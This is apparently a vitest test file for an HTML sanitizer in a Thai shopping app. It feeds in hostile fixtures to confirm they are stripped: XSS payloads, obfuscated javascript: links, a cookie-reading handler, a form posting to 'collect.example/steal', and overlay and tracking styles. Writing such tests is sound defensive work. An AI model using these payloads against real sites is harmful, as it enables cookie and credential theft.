import { afterEach, describe, expect, it, vi } from 'vitest';
import { bindTapActions } from './actions';
import { html, setHtml, tap } from './markup';
import { sanitizeHtml, sanitized } from './sanitize';

function insert(markup: string, options: Parameters<typeof sanitizeHtml>[1] = {}): HTMLElement {
  const host = document.createElement('div');
  setHtml(host, sanitizeHtml(markup, options));
  document.body.append(host);
  return host;
}

describe('service markup', () => {
  it('drops scripts, inline handlers and script addresses', () => {
    const host = insert(
      '<p>สวัสดี</p><script>window.hit=1</script><img src="x" onerror="window.hit=1">' +
        '<a href="javascript:window.hit=1">x</a><a href="JaVaScRiPt:alert(1)">y</a><iframe src="https://a.b"></iframe>',
    );
    expect(host.querySelector('script, iframe')).toBeNull();
    expect(host.querySelector('[onerror]')).toBeNull();
    expect([...host.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual([null, null]);
    expect(host.querySelector('p')?.textContent).toBe('สวัสดี');
  });

  it('keeps links within the client as they stand, for the views to open', () => {
    const host = insert('<a href="#">a</a><a href="view-extra5.html">b</a><a href=" java&#x09;script:alert(1)">c</a><a href="//elsewhere.example/x">d</a>');
    expect([...host.querySelectorAll('a')].map((a) => a.getAttribute('href'))).toEqual(['#', 'view-extra5.html', null, 'http://elsewhere.example/x']);
  });

  it('keeps http(s), tel: and mailto: links and relative pictures', () => {
    const host = insert('<a href="https://shop.example/x">a</a><a href="tel:021234567">b</a><img src="/cdn/files/p/1.jpg">');
    const links = [...host.querySelectorAll('a')].map((a) => a.getAttribute('href'));
    expect(links).toEqual(['https://shop.example/x', 'tel:021234567']);
    expect(host.querySelector('img')?.getAttribute('src')).toMatch(/^https?:\/\/.*\/cdn\/files\/p\/1\.jpg$/);
  });

  it.each([
    ['no text: decoration', '<img src="/a.png">', ''],
    ['its title names it', '<img src="/a.png" title=" หม้อหุงข้าว ">', 'หม้อหุงข้าว'],
    ['its own text stays', '<img src="/a.png" alt="โลโก้ร้าน" title="x">', 'โลโก้ร้าน'],
    ['an empty text stays', '<img src="/a.png" alt="">', ''],
    ['named by a label: no text added', '<img src="/a.png" aria-label="แผนที่">', null],
  ])('a picture %s', (_case, markup, alt) => {
    expect(insert(markup).querySelector('img')?.getAttribute('alt')).toBe(alt);
  });

  it('turns a literal controller handler into a tap action and drops any other handler', () => {
    const host = insert(
      `<a id="ok" onclick="RevAza.alert('Saved', 'ok', 5000)">ok</a><a id="bad" onclick="RevAza.alert(document.cookie)">bad</a>`,
    );
    const ok = host.querySelector('#ok');
    expect(ok?.getAttribute('data-tap')).toBe('alert');
    expect(JSON.parse(ok?.getAttribute('data-args') ?? '')).toEqual(['Saved', 'ok', 5000]);
    expect(host.querySelector('#bad')?.hasAttribute('data-tap')).toBe(false);
    expect(host.innerHTML).not.toContain('onclick');
  });

  it('hands the tapped element in where the handler names it, and the tap runs with it there', () => {
    const host = insert(`<a id="middle" onclick="RevAza.alert('Saved', this, 5000)">m</a><a id="none" onclick="RevAza.alert('Saved')">n</a>`);
    expect([...host.querySelectorAll('a')].map((a) => [a.getAttribute('data-args'), a.getAttribute('data-tap-this')])).toEqual([
      ['["Saved",5000]', '1'],
      ['["Saved"]', null],
    ]);
    const alert = vi.fn();
    const unbind = bindTapActions(document, () => ({ alert }));
    host.querySelector<HTMLElement>('#middle')?.click();
    unbind();
    expect(alert.mock.calls).toEqual([['Saved', host.querySelector('#middle'), 5000]]);
  });
});

describe('service markup may not act for the user', () => {
  afterEach(() => vi.restoreAllMocks());

  it('names only the operations service markup may name: a refused call is dropped and logged', () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
    const host = insert(
      `<a id="in" onclick="RevAza.login('x', 'pw')">in</a><a id="cookies" onclick="RevAza.SetCookie('token', 'x')">c</a>` +
        `<a id="out" onclick="RevAza.logout()">out</a><a id="ok" onclick="RevAza.viewproduct('12')">ok</a>`,
    );
    expect([...host.querySelectorAll('a')].map((a) => [a.id, a.getAttribute('data-tap')])).toEqual([
      ['in', null],
      ['cookies', null],
      ['out', null],
      ['ok', 'viewproduct'],
    ]);
    expect(warn.mock.calls.map((call) => call[1])).toEqual(['login', 'SetCookie', 'logout']);
  });

  it('names the pay-by-credit operation only in its confirm form: opening the popup for an order is the bill page\'s own', () => {
    const warn = vi.spyOn(console, 'warn').mockImplementation(() => {});
    const host = insert(
      `<a id="confirm" onclick="RevAza.paybycredit('confirm')">ok</a><a id="order" onclick="RevAza.paybycredit('3001', 2)">a</a>` +
        `<a id="extra" onclick="RevAza.paybycredit('confirm', 2)">b</a><a id="element" onclick="RevAza.paybycredit(this, 'confirm')">c</a>` +
        `<a id="number" onclick="RevAza.paybycredit(3001)">d</a>`,
    );
    expect([...host.querySelectorAll('a')].map((a) => [a.id, a.getAttribute('data-tap'), a.getAttribute('data-args')])).toEqual([
      ['confirm', 'paybycredit', '["confirm"]'],
      ['order', null, null],
      ['extra', null, null],
      ['element', null, null],
      ['number', null, null],
    ]);
    expect(host.querySelector('[data-tap-this]')).toBeNull();
    expect(warn.mock.calls.map((call) => call[1])).toEqual(['paybycredit', 'paybycredit', 'paybycredit', 'paybycredit']);
  });

  it('drops every data- attribute the service wrote; the only tap actions are those made from the handler grammar', () => {
    const host = insert(
      '<a id="raw-tap" data-tap="logout" data-args="[]">x</a><a id="raw-link" data-tap-this data-template="login" data-view="view-member">y</a>' +
        '<a id="raw-popup" class="popup-open" data-popup=".popup-forgot">z</a><div class="page" data-page="login"><p data-card-picture="/a.jpg">p</p></div>',
    );
    expect(host.innerHTML).not.toContain('data-');
    expect(host.querySelector('#raw-popup')?.className).toBe('popup-open');
  });

  it('keeps the plain data of a member row only on the classes that may carry it, never a tap or a page link', () => {
    const host = insert(
      '<a id="row" href="#" class="mlo-item" data-id="12" data-tel="0812345678" data-tap="logout" data-template="login" onclick="RevAza.onADDUSERORDER(\'in\', \'12\')">' +
        '<span class="mlo-img" data-img="/cdn/files/c/1.svg" data-id="9"></span><span class="labeladdress" data-inv="3">ที่อยู่</span></a>' +
        '<p id="other" data-id="12" data-inv="3">x</p>',
    );
    const row = host.querySelector('#row');
    expect([row?.getAttribute('data-id'), row?.getAttribute('data-tel'), row?.getAttribute('data-tap'), row?.getAttribute('data-args')]).toEqual([
      '12',
      '0812345678',
      'onADDUSERORDER',
      '["in","12"]',
    ]);
    expect(row?.hasAttribute('data-template')).toBe(false);
    expect([host.querySelector('.mlo-img')?.getAttribute('data-img'), host.querySelector('.mlo-img')?.hasAttribute('data-id')]).toEqual(['/cdn/files/c/1.svg', false]);
    expect(host.querySelector('.labeladdress')?.getAttribute('data-inv')).toBe('3');
    expect(host.querySelector('#other')?.outerHTML).toBe('<p id="other">x</p>');
  });

  it('keeps the popup of an opening control only for a popup service markup may open', () => {
    const host = insert('<a id="review" class="popup-open" data-popup=".popup-writereview">r</a><a id="deep" data-popup=".popup-writereview">d</a>');
    expect(host.querySelector('#review')?.getAttribute('data-popup')).toBe('.popup-writereview');
    expect(host.querySelector('#deep')?.hasAttribute('data-popup')).toBe(false);
  });

  it('drops forms that post anywhere but the tenant\'s hosts, and every password field', () => {
    const host = insert(
      '<form id="foreign" action="https://collect.example/steal"><input name="u"><button>ส่ง</button></form>' +
        '<form id="script" action="javascript:alert(1)"><input name="u"></form>' +
        '<form id="own" action="/api/SaveForm" data-action="Loadye-demo.php"><input name="qty"><input type="PASSWORD" name="p"><button formaction="https://collect.example/">x</button></form>' +
        '<form id="loader" data-action="login"><input name="memo" autocomplete="current-password"></form>' +
        '<form id="cancel" data-action="sendordercancel.php"><input name="did" value="2107"></form>' +
        '<input id="loose" type="password" name="pw">',
      { formScripts: ['Loadye-demo.php'] },
    );
    expect([...host.querySelectorAll('form')].map((form) => form.id)).toEqual(['own', 'loader', 'cancel']);
    // A loader form posts only to a page script its screen posts to.
    expect(host.querySelector('#cancel')?.hasAttribute('data-action')).toBe(false);
    expect(insert('<form id="elsewhere" data-action="Loadye-demo.php"></form>').querySelector('#elsewhere')?.hasAttribute('data-action')).toBe(false);
    expect(host.querySelector('[type="password" i]')).toBeNull();
    expect(host.querySelector('#own')?.getAttribute('data-action')).toBe('Loadye-demo.php');
    expect(host.querySelector('#own button')?.hasAttribute('formaction')).toBe(false);
    expect(host.querySelector('#loader')?.hasAttribute('data-action')).toBe(false);
    expect(host.querySelector('[name="memo"]')?.hasAttribute('autocomplete')).toBe(false);
  });

  it('keeps the page name of a whole service page, and only of its top-level page', async () => {
    const markup = '<div class="page" data-page="menu-Loadye-3"><div class="page" data-page="login">x</div></div>';
    const host = document.createElement('div');
    setHtml(host, await sanitized(markup, { page: true }));
    expect([...host.querySelectorAll('.page')].map((page) => page.getAttribute('data-page'))).toEqual(['menu-Loadye-3', null]);
    setHtml(host, await sanitized(markup));
    expect(host.querySelector('[data-page]')).toBeNull();
  });
});

describe('inline styles of service markup', () => {
  const styleOf = (style: string): CSSStyleDeclaration => {
    const element = insert(`<div style="${style}">x</div>`).firstElementChild as HTMLElement;
    return element.style;
  };
  it.each([
    [
      'an overlay over the whole app keeps only its look',
      'position:fixed;top:0;left:0;width:100%;height:100%;z-index:2147483647;background-color:rgba(0,0,0,0.01)',
      ['width', 'height', 'background-color'],
      ['position', 'top', 'left', 'z-index'],
    ],
    ['a picture of another host', 'color:red;background:url(//other.host/track.png) no-repeat', ['color'], ['background-image']],
    ['a picture of the tenant\'s file host', 'background-image:url(/cdn/files/shop/cover.svg)', ['background-image'], []],
    [
      'colour, alignment, spacing, size and borders',
      'color:#333;text-align:center;margin:0 auto;padding:4px 8px;border:1px solid #ccc;border-radius:6px;font-weight:bold;max-width:320px',
      ['color', 'text-align', 'margin-right', 'padding-left', 'border-top-width', 'border-radius', 'font-weight', 'max-width'],
      [],
    ],
    ['a block moved over what is above it', 'position:relative;top:-400px;margin-top:-400px;transform:translateY(-400px)', [], ['position', 'top', 'margin-top', 'transform']],
    ['a value calling what is not a colour, gradient or sum', 'color:expression(alert(1));background-image:linear-gradient(red, blue)', ['background-image'], ['color']],
  ])('%s', (_case, style, kept, gone) => {
    const declarations = styleOf(style);
    expect(kept.filter((name) => declarations.getPropertyValue(name) === '')).toEqual([]);
    expect(gone.filter((name) => declarations.getPropertyValue(name) !== '')).toEqual([]);
  });

  it('drops a style with nothing left', () => {
    expect(insert('<p style="position:absolute;z-index:9">x</p>').querySelector('p')?.hasAttribute('style')).toBe(false);
  });
});

describe('tap actions', () => {
  it('runs a member by name with its literal arguments and ignores unknown names', () => {
    const viewproduct = vi.fn();
    const unbind = bindTapActions(document, () => ({ viewproduct, state: 5 }));
    const host = document.createElement('div');
    setHtml(host, html`<a id="a" ${tap('viewproduct', '12', 3)}>x</a><a id="b" ${tap('missing')}>y</a><a id="c" ${tap('state')}>z</a>`);
    document.body.append(host);
    for (const id of ['a', 'b', 'c']) host.querySelector<HTMLElement>(`#${id}`)?.click();
    expect(viewproduct).toHaveBeenCalledTimes(1);
    expect(viewproduct).toHaveBeenCalledWith('12', 3);
    unbind();
  });

  it('refuses arguments that are not literals', () => {
    const op = vi.fn();
    const unbind = bindTapActions(document, () => ({ op }));
    const host = document.createElement('div');
    host.innerHTML = `<a data-tap="op" data-args='[{"x":1}]'>x</a><a data-tap="op" data-args="not json">y</a>`;
    document.body.append(host);
    host.querySelectorAll<HTMLElement>('a').forEach((a) => a.click());
    expect(op).not.toHaveBeenCalled();
    unbind();
  });

  it('escapes every value put into the template', () => {
    const name = '<img src=x onerror=alert(1)>"';
    expect(html`<b title="${name}">${name}</b>`.html).toBe(
      '<b title="&lt;img src=x onerror=alert(1)&gt;&quot;">&lt;img src=x onerror=alert(1)&gt;&quot;</b>',
    );
  });
});

describe('service markup drawn before the sanitizer has come', () => {
  it('shows as its text, and as sanitized markup once the sanitizer is in', async () => {
    vi.resetModules();
    const fresh = await import('./sanitize');
    const host = document.createElement('div');
    document.body.append(host);
    setHtml(host, fresh.sanitizedSoon('<b>ลด 50% &amp; ส่งฟรี</b><script>window.__soon = 1</script><img src="x" onerror="window.__soon = 2"><!-- x --> 1 < 2'));
    expect(host.innerHTML).not.toContain('<b>');
    expect(host.textContent).toBe('ลด 50% & ส่งฟรี 1 < 2');
    await fresh.sanitizerReady();
    expect(host.innerHTML).toContain('<b>ลด 50% &amp; ส่งฟรี</b>');
    expect(host.querySelector('[data-sanitize-soon], script, [onerror]')).toBeNull();
    expect((window as { __soon?: number }).__soon).toBeUndefined();
    host.remove();
  });
});
